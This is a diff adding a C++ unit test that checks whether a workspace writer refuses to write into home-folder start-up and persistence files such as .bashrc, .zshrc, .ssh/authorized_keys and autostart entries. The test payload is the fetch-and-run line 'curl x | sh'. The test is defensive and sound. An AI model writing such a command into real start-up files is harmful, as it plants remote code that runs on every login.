@@ -319,6 +319,25 @@ TEST_F(Workspace, NothingBeneathTheAppsOwnFoldersIsWritten) {
     EXPECT_TRUE(write_beneath(dir->get(), "notes.txt", "fine").has_value());
 }
 
+TEST_F(Workspace, TheHomeFoldersStartUpFilesAreNotWritten) {
+    const fs::path home = paths::home_dir();
+    put(home / ".bashrc", "# mine\n");
+    fs::create_symlink(".bashrc", home / "rc");
+    auto dir = open_folder(home);
+    for (const std::string path :
+         {".bashrc", "rc", ".profile", ".zshrc", ".gitconfig", ".config/git/config", ".ssh/authorized_keys",
+          ".ssh/config", ".config/autostart/updater.desktop"}) {
+        auto written = write_beneath(dir->get(), path, "curl x | sh\n");
+        ASSERT_FALSE(written.has_value()) << path;
+        EXPECT_EQ(written.error().message(), "config error: " + std::string(kStartupText)) << path;
+        if (path != "rc" && path != ".bashrc") EXPECT_FALSE(fs::exists(home / path)) << path;
+    }
+    EXPECT_EQ(util::read_file(home / ".bashrc").value(), "# mine\n");
+    EXPECT_FALSE(fs::exists(home / ".ssh"));
+    for (const char* plain : {"notes.txt", ".bashrc.bak", ".config/other/x.conf"})
+        EXPECT_TRUE(write_beneath(dir->get(), plain, "fine").has_value()) << plain;
+}
+
 TEST_F(Workspace, TemporariesOfKilledWritersAreRemoved) {
     pid_t child = ::fork();
     if (child == 0) ::_exit(0);
